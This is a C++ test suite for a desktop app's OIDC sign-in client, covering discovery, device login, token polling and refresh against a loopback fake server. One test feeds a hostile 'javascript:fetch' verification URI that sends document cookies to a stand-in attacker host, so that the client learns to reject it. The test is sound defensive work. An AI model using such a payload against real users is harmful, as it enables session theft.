// The OIDC client against the loopback sign-in server fake over TLS: discovery, the device sign-in, the
// token polling with its back-off and ends, and token refresh. Waits run on a manual clock.
#include "engine/account/oidc_client.h"

#include <gtest/gtest.h>

#include <thread>

#include "oidc_fixture.h"

namespace quv {
namespace {

using namespace std::chrono_literals;
using test::oidc_wire::deviceRoute;
using test::oidc_wire::discoveryRoute;
using test::oidc_wire::tokenRoute;
namespace wire = test::oidc_wire;

const std::string kPollBody =
    "grant_type=urn%3Aietf%3Aparams%3Aoauth%3Agrant-type%3Adevice_code&device_code=device-code-1&client_id=quv-desktop";

class OIDCClientTest : public test::OIDCTest {};

TEST_F(OIDCClientTest, DiscoveryReadsTheDocumentBelowTheIssuersPath) {
  const std::string issuer = oidc.issuer() + "/realms/quv/";
  oidc.standing("GET /realms/quv/.well-known/openid-configuration",
                wire::json(200, wire::discoveryDocument(oidc.issuer() + "/realms/quv", oidc.issuer())));
  SignInServer realm = server();
  realm.issuer = issuer;
  auto found = OIDCClient(realm, http, clock).discover();
  ASSERT_TRUE(found) << found.error().describe();
  EXPECT_EQ(found->issuer, oidc.issuer() + "/realms/quv");
  EXPECT_EQ(found->tokenEndpoint, oidc.endpoint(tokenRoute));
  EXPECT_EQ(found->revocationEndpoint, oidc.endpoint(wire::revocationRoute));
  auto requests = oidc.requests("GET /realms/quv/.well-known/openid-configuration");
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].header("Accept"), "application/json");
}

TEST_F(OIDCClientTest, DiscoveryFailures) {
  const std::string base = oidc.issuer();
  const std::string httpEndpoints = R"({"issuer":")" + base +
                                    R"(","device_authorization_endpoint":"http://login.example.test/d",)"
                                    R"("token_endpoint":")" +
                                    base + R"(/token"})";
  const std::pair<test::Response, SignInError> cases[] = {
      {wire::json(503, R"({"error":"temporarily_unavailable"})"), SignInError::discovery("HTTP 503")},
      {test::Response::text(302, ""), SignInError::discovery("HTTP 302")},
      {wire::json(200, "[1,2]"), SignInError::discovery("unreadable answer")},
      {test::Response::text(200, "<html>login</html>", "text/html"), SignInError::discovery("unreadable answer")},
      {wire::json(200, "{}"), SignInError::noDeviceLogin()},
      {wire::json(200, wire::discoveryDocument("https://evil.example.test", base)),
       SignInError::discovery("issuer mismatch")},
      {wire::json(200, httpEndpoints), SignInError::noDeviceLogin()},
  };
  for (const auto& [answer, error] : cases) {
    oidc.answer(discoveryRoute, answer);
    EXPECT_EQ(client().discover(), std::unexpected(error)) << error.describe();
  }
}

TEST_F(OIDCClientTest, PlainHTTPIssuersOnlyOnThisMachine) {
  // A plain fake on loopback works over http…
  test::FakeOIDC plain;
  SignInServer local = server();
  local.issuer = plain.issuer();
  ASSERT_TRUE(OIDCClient(local, http, clock).discover());
  // …anywhere else nothing is even asked.
  local.issuer = "http://login.example.test";
  EXPECT_EQ(OIDCClient(local, http, clock).discover(),
            std::unexpected(SignInError::discovery("the sign-in server must use https")));
  local.issuer = "login.example.test";
  EXPECT_EQ(OIDCClient(local, http, clock).discover(),
            std::unexpected(SignInError::discovery("the sign-in server must use https")));
  EXPECT_EQ(plain.requests(discoveryRoute).size(), 1u);
}

TEST_F(OIDCClientTest, DiscoveryTransportFailureIsWrappedWithItsDescription) {
  std::string closed;
  {
    test::FakeOIDC gone(ca().serverIdentity());
    closed = gone.issuer();
  }
  SignInServer away = server();
  away.issuer = closed;
  auto found = OIDCClient(away, http, clock).discover();
  ASSERT_FALSE(found);
  EXPECT_EQ(found.error().kind, SignInError::Kind::discovery);
  EXPECT_FALSE(found.error().text.empty());
}

TEST_F(OIDCClientTest, DeviceLoginPostsTheClientAndScopes) {
  auto authorization = client().startDeviceLogin(discovery());
  ASSERT_TRUE(authorization) << authorization.error().describe();
  EXPECT_EQ(*authorization, (DeviceAuthorization{"device-code-1", "WDJB-MJHT", oidc.issuer() + "/device",
                                                 oidc.issuer() + "/device?user_code=WDJB-MJHT", 600, 5}));
  auto requests = oidc.requests(deviceRoute);
  ASSERT_EQ(requests.size(), 1u);
  EXPECT_EQ(requests[0].body, "client_id=quv-desktop&scope=openid%20profile%20email%20offline_access");
  EXPECT_EQ(requests[0].header("Content-Type"), "application/x-www-form-urlencoded");
  EXPECT_EQ(requests[0].header("Accept"), "application/json");
}

TEST_F(OIDCClientTest, DeviceLoginFailures) {
  const OIDCDiscovery found = discovery();
  const std::pair<test::Response, SignInError> cases[] = {
      {wire::tokenError("invalid_client", 401), SignInError::deviceStart("HTTP 401")},
      {test::Response::text(200, "ok"), SignInError::deviceStart("HTTP 200")},
      {wire::json(200, R"({"device_code":"","user_code":"U","verification_uri":"https://x.test/d"})"),
       SignInError::deviceStart("incomplete answer from the sign-in server")},
      {wire::deviceAuthorization("dc", "U", "javascript:fetch('//evil.test/'+document.cookie)"),
       SignInError::deviceStart("incomplete answer from the sign-in server")},
  };
  for (const auto& [answer, error] : cases) {
    oidc.answer(deviceRoute, answer);
    EXPECT_EQ(client().startDeviceLogin(found), std::unexpected(error)) << error.describe();
  }
}

TEST_F(OIDCClientTest, PollingBacksOffOnSlowDownAndBuildsTheToken) {
  const OIDCDiscovery found = discovery();
  oidc.answer(tokenRoute, wire::tokenError("slow_down"));
  oidc.answer(tokenRoute, wire::tokenError("slow_down"));
  oidc.answer(tokenRoute, wire::token("at-1", "rt-1", "idt-1", 3600));
  const DeviceAuthorization authorization{"device-code-1", "U", "https://x.test/d", std::nullopt, 600, 5};
  auto token = client().waitForToken(found, authorization);
  ASSERT_TRUE(token) << token.error().describe();
  EXPECT_EQ(sleptSeconds(), (std::vector<long>{5, 10, 15}));
  EXPECT_EQ(*token, (SignInToken{found.issuer, "quv-desktop", "at-1", "rt-1", clock->now() + 3600s, "idt-1"}));
  auto polls = oidc.requests(tokenRoute);
  ASSERT_EQ(polls.size(), 3u);
  for (const auto& poll : polls) EXPECT_EQ(poll.body, kPollBody);
}

TEST_F(OIDCClientTest, PollingIntervalTable) {
  const OIDCDiscovery found = discovery();
  struct Case {
    std::int64_t interval;
    double floor;
    long slept;
  };
  // No interval (or a useless one) means five seconds; the floor is still the least.
  for (const Case& c : {Case{0, 1, 5}, Case{-3, 1, 5}, Case{2, 1, 2}, Case{5, 7, 7}, Case{0, 9, 9}}) {
    auto fresh = std::make_shared<ManualClock>();
    oidc.answer(tokenRoute, wire::token("at", std::nullopt, std::nullopt));
    const DeviceAuthorization authorization{"device-code-1", "U", "https://x.test/d", std::nullopt, 0, c.interval};
    ASSERT_TRUE(OIDCClient(server(), http, fresh, c.floor).waitForToken(found, authorization));
    ASSERT_EQ(fresh->sleeps().size(), 1u);
    EXPECT_EQ(fresh->sleeps()[0], std::chrono::seconds(c.slept)) << c.interval << " " << c.floor;
  }
}

TEST_F(OIDCClientTest, PollingEnds) {
  const OIDCDiscovery found = discovery();
  const DeviceAuthorization authorization{"device-code-1", "U", "https://x.test/d", std::nullopt, 600, 5};
  const std::pair<std::vector<test::Response>, SignInError> cases[] = {
      {{wire::tokenError("authorization_pending"), wire::tokenError("expired_token")}, SignInError::codeExpired()},
      {{wire::tokenError("access_denied")}, SignInError::denied()},
      {{wire::json(400, R"({"error":"Your code is WRONG"})")}, SignInError::failed("error")},
      {{wire::tokenError("unsupported_grant_type")}, SignInError::failed("unsupported_grant_type")},
      {{test::Response::text(502, "<html><body>Bad Gateway</body></html>", "text/html")},
       SignInError::failed("token endpoint answered HTTP 502")},
      {{wire::json(200, R"({"access_token":"","token_type":"Bearer"})")},
       SignInError::failed("token endpoint answered HTTP 200 without a token")},
  };
  for (const auto& [answers, error] : cases) {
    for (const auto& answer : answers) oidc.answer(tokenRoute, answer);
    EXPECT_EQ(client().waitForToken(found, authorization), std::unexpected(error)) << error.describe();
  }
}

TEST_F(OIDCClientTest, PendingPastTheDeadlineExpires) {
  const OIDCDiscovery found = discovery();
  // 12 seconds and polls every 5: the pending answer at 15 s is past the deadline.
  const DeviceAuthorization shortLived{"device-code-1", "U", "https://x.test/d", std::nullopt, 12, 5};
  EXPECT_EQ(client().waitForToken(found, shortLived), std::unexpected(SignInError::codeExpired()));
  EXPECT_EQ(oidc.requests(tokenRoute).size(), 3u);
  // Without a lifetime the deadline is ten minutes: 120 polls pending, the 121st is past it.
  auto fresh = std::make_shared<ManualClock>();
  const DeviceAuthorization noLifetime{"device-code-1", "U", "https://x.test/d", std::nullopt, 0, 5};
  EXPECT_EQ(OIDCClient(server(), http, fresh).waitForToken(found, noLifetime),
            std::unexpected(SignInError::codeExpired()));
  EXPECT_EQ(fresh->elapsed(), 605s);
}

TEST_F(OIDCClientTest, TokenLifetimeFallsBackToFiveMinutes) {
  const OIDCDiscovery found = discovery();
  const DeviceAuthorization authorization{"device-code-1", "U", "https://x.test/d", std::nullopt, 600, 5};
  for (std::optional<std::int64_t> lifetime :
       {std::optional<std::int64_t>{}, std::optional<std::int64_t>{0}, std::optional<std::int64_t>{-5}}) {
    oidc.answer(tokenRoute, wire::token("at", std::nullopt, std::nullopt, lifetime));
    auto token = client().waitForToken(found, authorization);
    ASSERT_TRUE(token);
    EXPECT_EQ(token->expiry, clock->now() + 300s);
    EXPECT_EQ(token->refreshToken, std::nullopt);
  }
}

TEST_F(OIDCClientTest, AFailedPollIsPassedOnUnwrapped) {
  const OIDCDiscovery found = discovery();
  // Reset every time: curl tries a request again once on a fresh connection when a reused one dies.
  oidc.standing(tokenRoute, test::Response{200, {}, {test::Reset{}}, test::Framing::rawBytes});
  const DeviceAuthorization authorization{"device-code-1", "U", "https://x.test/d", std::nullopt, 600, 5};
  auto token = client().waitForToken(found, authorization);
  ASSERT_FALSE(token);
  ASSERT_NE(token.error().transfer(), nullptr) << token.error().describe();
  EXPECT_NE(token.error().transfer()->transport(), nullptr);
}

TEST(OIDCClientCancel, ACancelledWaitEndsAtOnceWithoutPolling) {
  test::FakeOIDC plain;
  auto clock = std::make_shared<ManualClock>(ManualClock::Sleeps::wait);
  const SignInServer server{"p", "P", plain.issuer(), "quv-desktop", "https://api.example.test", std::nullopt};
  OIDCClient client(server, std::make_shared<CurlHTTPClient>(15s), clock);
  auto found = client.discover();
  ASSERT_TRUE(found);
  const DeviceAuthorization authorization{"device-code-1", "U", "https://x.test/d", std::nullopt, 600, 5};

  std::stop_source stop;
  std::optional<std::expected<SignInToken, SignInFailure>> result;
  std::thread waiter([&] { result = client.waitForToken(*found, authorization, stop.get_token()); });
  ASSERT_TRUE(clock->waitForSleeps(1));
  stop.request_stop();
  waiter.join();
  ASSERT_TRUE(result && !*result);
  EXPECT_EQ((*result).error(), SignInFailure(Cancellation{}));
  EXPECT_TRUE(plain.requests(tokenRoute).empty());

  std::stop_source before;
  before.request_stop();
  EXPECT_EQ(client.waitForToken(*found, authorization, before.get_token()),
            std::unexpected(SignInFailure(Cancellation{})));
  EXPECT_TRUE(plain.requests(tokenRoute).empty());
}

TEST_F(OIDCClientTest, RefreshKeepsWhatTheAnswerLeavesOut) {
  const OIDCDiscovery found = discovery();
  const SignInToken old{found.issuer, "quv-desktop", "at-0", "rt-0", clock->now(), "idt-0"};

  oidc.answer(tokenRoute, wire::token("at-1", std::nullopt, std::nullopt, 60));
  auto kept = client().refresh(old, found);
  ASSERT_TRUE(kept && *kept);
  EXPECT_EQ(**kept, (SignInToken{found.issuer, "quv-desktop", "at-1", "rt-0", clock->now() + 60s, "idt-0"}));

  oidc.answer(tokenRoute, wire::token("at-2", "rt-2", "idt-2", 60));
  auto rotated = client().refresh(old, found);
  ASSERT_TRUE(rotated && *rotated);
  EXPECT_EQ((*rotated)->refreshToken, "rt-2");
  EXPECT_EQ((*rotated)->idToken, "idt-2");

  auto requests = oidc.requests(tokenRoute);
  ASSERT_EQ(requests.size(), 2u);
  EXPECT_EQ(requests[0].body, "grant_type=refresh_token&refresh_token=rt-0&client_id=quv-desktop");
}

TEST_F(OIDCClientTest, RefreshEnds) {
  const OIDCDiscovery found = discovery();
  SignInToken old{found.issuer, "quv-desktop", "at-0", "rt-0", clock->now(), std::nullopt};

  auto nothing = [](const auto& renewed) { return renewed && !renewed->has_value(); };
  oidc.answer(tokenRoute, wire::tokenError("invalid_grant"));
  EXPECT_TRUE(nothing(client().refresh(old, found)));
  oidc.answer(tokenRoute, wire::tokenError("invalid_client", 401));
  EXPECT_EQ(client().refresh(old, found), std::unexpected(SignInError::failed("token refresh: invalid_client")));
  EXPECT_EQ(client().refresh(old, found).error().describe(), "sign-in failed: token refresh: authorization_pending");
  ASSERT_EQ(oidc.requests(tokenRoute).size(), 3u);

  // Nothing to renew with: no request at all.
  for (std::optional<std::string> none : {std::optional<std::string>{}, std::optional<std::string>{""}}) {
    old.refreshToken = none;
    EXPECT_TRUE(nothing(client().refresh(old, found)));
  }
  EXPECT_EQ(oidc.requests(tokenRoute).size(), 3u);
}

}  // namespace
}  // namespace quv
